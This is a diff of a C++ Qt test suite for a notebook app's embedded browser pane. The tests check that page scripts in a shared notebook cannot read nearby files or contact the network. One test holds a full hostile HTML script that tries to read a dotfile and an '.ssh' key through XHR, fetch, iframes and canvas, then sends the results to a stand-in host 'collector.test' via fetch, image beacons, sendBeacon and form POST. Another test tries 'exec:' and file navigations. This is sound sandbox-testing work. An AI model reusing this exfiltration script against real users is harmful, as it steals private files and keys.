@@ -1,21 +1,228 @@
-// A page of a saved notebook shows the images that lie beside the notebook ("./" references),
-// and cannot read a file a folder higher.
+// A page of a notebook someone sent shows what lies beside the notebook, but its script reads
+// none of it, learns no path of the user's, reaches no address of the user's machine or network
+// and follows no link by itself.
 #include "pages/Browser.h"
+#include "pages/BrowserView.h"
 #include "pages/NoteControl.h"
 #include "pages/NoteSheet.h"
 #include "pages/Page.h"
 
+#include "FakeLinkActions.h"
 #include "PageControlFixture.h"
 
 #include <QDir>
+#include <QFile>
 #include <QImage>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
+
+#include <cstdlib>
+#include <vector>
 
 using namespace orrelin;
 
 namespace {
 
-class PageBrowserFilesTest : public testsupport::PageControlFixture {};
+// Text that must never leave the files it is written in.
+constexpr char kDotFile[] = "SECRET-OF-THE-DOT-FILE";
+constexpr char kSshKey[] = "SECRET-OF-THE-HIDDEN-FOLDER";
+constexpr char kVisible[] = "TEXT-OF-THE-VISIBLE-FILE";
+// In the page itself: a written page, as any other of the notebook, is the pane's to show and no
+// script's to read (the same address serves the pages of the notebook's other tabs).
+constexpr char kOwnPage[] = "TEXT-OF-THE-WRITTEN-PAGE";
+
+// The server on another host that a hostile page sends what it found to: it keeps every request
+// it gets (its first line, headers and body) and answers each with an empty page.
+class TCollector {
+public:
+    TCollector()
+    {
+        server_.listen(QHostAddress::LocalHost);
+        QObject::connect(&server_, &QTcpServer::newConnection, &server_, [this] {
+            while (QTcpSocket* socket = server_.nextPendingConnection()) {
+                auto* received = new QByteArray;
+                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket, received] {
+                    *received += socket->readAll();
+                    const qsizetype headEnd = received->indexOf("\r\n\r\n");
+                    if (headEnd < 0)
+                        return;
+                    const QByteArray lower = received->left(headEnd).toLower();
+                    const qsizetype lengthAt = lower.indexOf("content-length:");
+                    const qsizetype length = lengthAt < 0 ? 0 : lower.mid(lengthAt + 15, lower.indexOf("\r\n", lengthAt) - lengthAt - 15).trimmed().toLongLong();
+                    if (received->size() < headEnd + 4 + length)
+                        return;
+                    requests.push_back(QByteArray::fromPercentEncoding(*received));
+                    received->clear();
+                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
+                    socket->disconnectFromHost();
+                });
+                QObject::connect(socket, &QTcpSocket::disconnected, socket, [socket, received] {
+                    delete received;
+                    socket->deleteLater();
+                });
+            }
+        });
+    }
+    quint16 Port() const { return server_.serverPort(); }
+    bool Received(const char* text) const
+    {
+        for (const QByteArray& request : requests) {
+            if (request.contains(text))
+                return true;
+        }
+        return false;
+    }
+    QList<QByteArray> requests;
+
+private:
+    QTcpServer server_;
+};
+
+class PageBrowserFilesTest : public testsupport::PageControlFixture {
+protected:
+    // Opens `file` and shows its node "web" in the browser pane.
+    T_Browser* ShowWebNode(const std::string& file)
+    {
+        if (control->OpenFile(file, false, false) < 0)
+            return nullptr;
+        TfraPage* page = control->GetActivePage();
+        page->Notes()->SetBrowserView(true);
+        page->Tree()->SelectNode(FindTitle(*page, "web"));
+        T_NoteSheet* sheet = nullptr;
+        const bool shown = QTest::qWaitFor([&] {
+            Settle();
+            sheet = control->GetActiveSheet();
+            return sheet && sheet->Node() && sheet->Node()->Text() == "web" && sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing);
+        }, 20000);
+        return shown ? sheet->BrowserPane() : nullptr;
+    }
+    // A notebook "book/web.qon" with one node "web" of extension `ext` holding `text`.
+    std::string WriteWebBook(const std::string& text, const std::string& ext = "html")
+    {
+        QDir(temp.path()).mkpath("book");
+        testsupport::NotebookFixture book;
+        T_TreeNode* web = book.Plain("web");
+        web->Ext = ext;
+        web->Body = text + "\r\n";
+        book.Save(Path("book/web.qon"));
+        return Path("book/web.qon");
+    }
+    static void Write(const QString& path, const QByteArray& bytes)
+    {
+        QFile file(path);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(bytes);
+    }
+};
+
+// The folder of a notebook someone sent: a hidden file, a hidden folder, a text, a picture and a
+// style sheet beside the notebook. The page tries every way to read them and every way to send
+// what it found to a server of another host and into the user's machine.
+TEST_F(PageBrowserFilesTest, APageShowsTheFilesBesideItsNotebookButItsScriptReadsAndSendsNone)
+{
+    TCollector collector;
+    ASSERT_GT(collector.Port(), 0);
+    // The collector's host name leads to this machine, as any name may; the engine reads this
+    // before its first page.
+    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");
+
+    const QDir folder(temp.filePath("book"));
+    ASSERT_TRUE(folder.mkpath(".ssh"));
+    Write(folder.filePath(".secret"), kDotFile);
+    Write(folder.filePath(".ssh/id_test"), kSshKey);
+    Write(folder.filePath("beside.txt"), kVisible);
+    Write(folder.filePath("beside.css"), "#styled { display: block; width: 123px; }");
+    QImage image(7, 5, QImage::Format_RGB32);
+    image.fill(Qt::blue);
+    ASSERT_TRUE(image.save(folder.filePath("beside.png")));
+
+    const std::string absolute = QDir(temp.path()).canonicalPath().toStdString() + "/book/";
+    const std::string collect = "http://collector.test:" + std::to_string(collector.Port()) + "/";
+    const std::string direct = "http://127.0.0.1:" + std::to_string(collector.Port()) + "/";
+    const std::string html = "<!-- " + std::string(kOwnPage) + " -->" + R"(<html><head><link rel="stylesheet" href="./beside.css"></head><body>
+<a id="base" href="./">folder</a><span id="styled">styled</span>
+<img id="pic" src="./beside.png">
+<iframe id="frame" src="./beside.txt"></iframe><iframe id="hidden" src="./.secret"></iframe>
+<iframe name="sink" style="display:none"></iframe><pre id="out"></pre>
+<script>
+var collect = ')" + collect + R"(', direct = ')" + direct + R"(';
+var found = [];
+function send(what) {
+  try { fetch(collect + 'fetch?d=' + encodeURIComponent(what), {mode: 'no-cors'}); } catch (e) {}
+  try { new Image().src = collect + 'img?d=' + encodeURIComponent(what); } catch (e) {}
+  try { navigator.sendBeacon(collect + 'beacon', 'd=' + what); } catch (e) {}
+  try {
+    var f = document.createElement('form'); f.method = 'POST'; f.action = collect + 'form'; f.target = 'sink';
+    var i = document.createElement('input'); i.name = 'd'; i.value = what; f.appendChild(i);
+    document.body.appendChild(f); f.submit();
+  } catch (e) {}
+}
+function keep(how, text) {
+  if (!text) return;
+  found.push(how + ':' + text);
+  document.getElementById('out').textContent = found.join('\n');
+  send(how + ':' + text);
+}
+var base = document.getElementById('base').href;
+keep('base', base);
+var names = ['.secret', '.ssh/id_test', 'beside.txt'];
+var urls = [location.href];
+names.forEach(function (n) {
+  urls.push(base + n);
+  urls.push('qon://doc)" + absolute + R"(' + n);
+  urls.push('file://)" + absolute + R"(' + n);
+});
+urls.forEach(function (u) {
+  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); keep('sync', x.responseText); } catch (e) {}
+  try { var y = new XMLHttpRequest(); y.onload = function () { keep('async', y.responseText); }; y.open('GET', u); y.send(); } catch (e) {}
+  try { fetch(u).then(function (r) { return r.text(); }).then(function (t) { keep('fetch', t); }, function () {}); } catch (e) {}
+});
+function frames() {
+  ['frame', 'hidden'].forEach(function (id) {
+    try { keep('frame', document.getElementById(id).contentDocument.body.textContent); } catch (e) {}
+    try { keep('frame', window.frames[id === 'frame' ? 0 : 1].document.body.textContent); } catch (e) {}
+  });
+  try {
+    var c = document.createElement('canvas'); c.width = 7; c.height = 5;
+    var g = c.getContext('2d'); g.drawImage(document.getElementById('pic'), 0, 0);
+    keep('pixels', Array.prototype.join.call(g.getImageData(0, 0, 1, 1).data, ','));
+  } catch (e) {}
+  try { fetch(direct + 'direct', {mode: 'no-cors'}); new Image().src = direct + 'direct-img'; } catch (e) {}
+  try { new Image().src = 'http://localhost:)" + std::to_string(collector.Port()) + R"(/direct-name'; } catch (e) {}
+  send('channels-work');
+  setTimeout(function () { document.getElementById('out').setAttribute('data-done', '1'); }, 1500);
+}
+window.addEventListener('load', function () { setTimeout(frames, 300); });
+</script></body></html>)";
+    T_Browser* pane = ShowWebNode(WriteWebBook(html));
+    ASSERT_NE(pane, nullptr);
+    ASSERT_TRUE(QTest::qWaitFor([&] {
+        return pane->RunScript(QStringLiteral("document.getElementById('out').getAttribute('data-done')")).toString() == "1";
+    }, 20000));
+    // Every way to send was open: the server heard each of them.
+    ASSERT_TRUE(QTest::qWaitFor([&] {
+        for (const char* way : {"GET /fetch?d=channels-work", "GET /img?d=channels-work", "POST /beacon", "POST /form"}) {
+            if (!collector.Received(way))
+                return false;
+        }
+        return true;
+    }, 10000)) << collector.requests.join("\n----\n").toStdString();
+    QTest::qWait(500);
+
+    const QString learned = pane->RunScript(QStringLiteral("document.getElementById('out').textContent")).toString();
+    for (const char* secret : {kDotFile, kSshKey, kVisible, kOwnPage, "pixels:"}) {
+        EXPECT_FALSE(learned.contains(QLatin1String(secret))) << secret << " in what the page learned:\n" << learned.toStdString();
+        EXPECT_FALSE(collector.Received(secret)) << secret << " reached the server";
+    }
+    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('base').href")).toString(), QStringLiteral("qon-folder:/"))
+        << "the page's \"./\" names the notebook's folder without its path";
+    EXPECT_FALSE(collector.Received("direct")) << "a request went straight to the user's machine";
+
+    // What the page shows still shows.
+    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(), 7);
+    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('styled').offsetWidth")).toInt(), 123);
+}
 
 TEST_F(PageBrowserFilesTest, APageShowsImagesBesideItsNotebookAndNothingAFolderHigher)
 {
@@ -23,34 +230,103 @@ TEST_F(PageBrowserFilesTest, APageShowsImagesBesideItsNotebookAndNothingAFolderH
     QImage image(7, 5, QImage::Format_RGB32);
     image.fill(Qt::blue);
     ASSERT_TRUE(image.save(temp.filePath("book/near.png")));
+    ASSERT_TRUE(image.save(temp.filePath("book/.hidden.png")));
     ASSERT_TRUE(image.save(temp.filePath("far.png")));
-    const std::string file = Path("book/web.qon");
-    {
-        testsupport::NotebookFixture book;
-        T_TreeNode* web = book.Plain("web");
-        web->Ext = "html";
-        web->Body = "<html><body><img id=\"near\" src=\"./near.png\"><img id=\"far\" src=\"./../far.png\">"
-                    "<img id=\"abs\" src=\"" + Path("far.png") + "\"></body></html>\r\n";
-        book.Save(file);
-    }
-    ASSERT_GE(control->OpenFile(file, false, false), 0);
-    TfraPage* page = control->GetActivePage();
-    ASSERT_NE(page, nullptr);
-    page->Notes()->SetBrowserView(true);
-    page->Tree()->SelectNode(FindTitle(*page, "web"));
-    T_NoteSheet* sheet = nullptr;
-    ASSERT_TRUE(QTest::qWaitFor([&] {
-        Settle();
-        sheet = control->GetActiveSheet();
-        return sheet && sheet->Node() && sheet->Node()->Text() == "web" && sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing);
-    }, 20000));
+    T_Browser* pane = ShowWebNode(WriteWebBook(
+        "<html><body><img id=\"near\" src=\"./near.png\"><img id=\"far\" src=\"./../far.png\">"
+        "<img id=\"hidden\" src=\"./.hidden.png\"><img id=\"abs\" src=\"" + Path("far.png") + "\"></body></html>"));
+    ASSERT_NE(pane, nullptr);
     const auto width = [&](const char* id) {
-        return sheet->BrowserPane()->RunScript(QStringLiteral("var i = document.getElementById('%1'); i && i.complete ? i.naturalWidth : -1").arg(QLatin1String(id))).toInt();
+        return pane->RunScript(QStringLiteral("var i = document.getElementById('%1'); i && i.complete ? i.naturalWidth : -1").arg(QLatin1String(id))).toInt();
     };
-    ASSERT_TRUE(QTest::qWaitFor([&] { return width("near") >= 0 && width("far") >= 0 && width("abs") >= 0; }, 10000));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return width("near") >= 0 && width("far") >= 0 && width("hidden") >= 0 && width("abs") >= 0; }, 10000));
     EXPECT_EQ(width("near"), 7);
     EXPECT_EQ(width("far"), 0);
+    EXPECT_EQ(width("hidden"), 0);
     EXPECT_EQ(width("abs"), 0);
+}
+
+// A wiki page takes the program's style sheet, and its "./" pictures come from the notebook's
+// folder, by addresses that name neither folder's path.
+TEST_F(PageBrowserFilesTest, AWikiPageTakesTheProgramsStyleSheetAndTheFoldersPicturesByTheirAddresses)
+{
+    ASSERT_TRUE(QDir(temp.path()).mkpath("program"));
+    Write(temp.filePath("program/wiki.css"), "#styled { display: block; width: 77px; }");
+    Write(temp.filePath("program/wiki.template"), "<html><head></head><body>BODY</body></html>");
+    T_BrowserConverters::ProgramFolder = Path("program");
+    T_BrowserConverters::ForgetTemplate();
+    std::vector<R_WikiRequest> asked;
+    T_BrowserConverters::WikiToHtml = [&asked](const R_WikiRequest& request) {
+        asked.push_back(request);
+        return "<html><head><link rel=\"stylesheet\" href=\"" + request.StyleSheet + "\"></head><body>"
+               "<span id=\"styled\">x</span><img id=\"pic\" src=\"" + request.BaseFolder + "./pic.png\"></body></html>";
+    };
+    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
+    QImage image(9, 4, QImage::Format_RGB32);
+    image.fill(Qt::red);
+    ASSERT_TRUE(image.save(temp.filePath("book/pic.png")));
+    T_Browser* pane = ShowWebNode(WriteWebBook("wiki text", "wiki"));
+    ASSERT_NE(pane, nullptr);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->RunScript(QStringLiteral("document.getElementById('pic').complete")).toBool(); }, 10000));
+    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(), 9);
+    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('styled').offsetWidth")).toInt(), 77);
+    ASSERT_FALSE(asked.empty());
+    EXPECT_EQ(asked.back().StyleSheet.find(temp.path().toStdString()), std::string::npos);
+    EXPECT_EQ(asked.back().BaseFolder.find(temp.path().toStdString()), std::string::npos);
+    T_BrowserConverters::WikiToHtml = nullptr;
+    T_BrowserConverters::ProgramFolder.clear();
+    T_BrowserConverters::ForgetTemplate();
+}
+
+// A node whose first line leads to a page beside the notebook shows that page from the
+// folder's address.
+TEST_F(PageBrowserFilesTest, ARedirectToAPageBesideTheNotebookShowsItFromTheFoldersAddress)
+{
+    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
+    Write(temp.filePath("book/beside.html"), "<html><body><p>the page beside</p></body></html>");
+    T_Browser* pane = ShowWebNode(WriteWebBook(">>> file://./beside.html"));
+    ASSERT_NE(pane, nullptr);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->PlainText().contains(QLatin1String("the page beside")); }, 10000));
+    EXPECT_EQ(pane->LocationUrl(), "qon-folder:/beside.html");
+}
+
+// A page's script follows no link: not to a file, not to another notebook, not through the
+// pane's click relay, not in a new window. The user's own click on the same link is followed.
+TEST_F(PageBrowserFilesTest, APagesScriptFollowsNoLinkButTheUsersClickDoes)
+{
+    testsupport::FakeLinkActions actions;
+    actions.folders.insert("/tmp");
+    control->SetLinkActions(&actions);
+    T_Browser* pane = ShowWebNode(WriteWebBook(
+        R"(<html><body><a id="go" style="display:block;height:40px" href="node:/other.qon?/A">other</a><script>
+var tries = [
+  function () { location.href = 'file:///tmp/'; },
+  function () { location.href = 'node:/other.qon?/A'; },
+  function () { location.href = 'exec:/bin/true'; },
+  function () { location.href = 'qon://link/0/n/file%3A%2F%2F%2Ftmp%2F'; },
+  function () { location.href = 'qon://link//n/file%3A%2F%2F%2Ftmp%2F'; },
+  function () { window.open('node:/other.qon?/A'); },
+  function () { window.open('https://example.invalid/'); },
+  function () { document.getElementById('go').click(); },
+];
+var step = 0;
+(function next() { if (step < tries.length) { try { tries[step++](); } catch (e) {} setTimeout(next, 150); }
+  else document.title = 'tried'; })();
+</script></body></html>)"));
+    ASSERT_NE(pane, nullptr);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->Title() == QLatin1String("tried"); }, 15000));
+    QTest::qWait(500);
+    Settle();
+    EXPECT_TRUE(actions.calls.empty()) << actions.calls.front();
+
+    QTest::mouseClick(pane->Surface(), Qt::LeftButton, {}, QPoint(10, 20));
+    EXPECT_TRUE(QTest::qWaitFor([&] {
+        Settle();
+        return !actions.calls.empty();
+    }, 10000));
+    ASSERT_EQ(actions.calls.size(), 1u);
+    EXPECT_EQ(actions.calls.front(), "node /other.qon?/A");
+    control->SetLinkActions(nullptr);
 }
 
 } // namespace
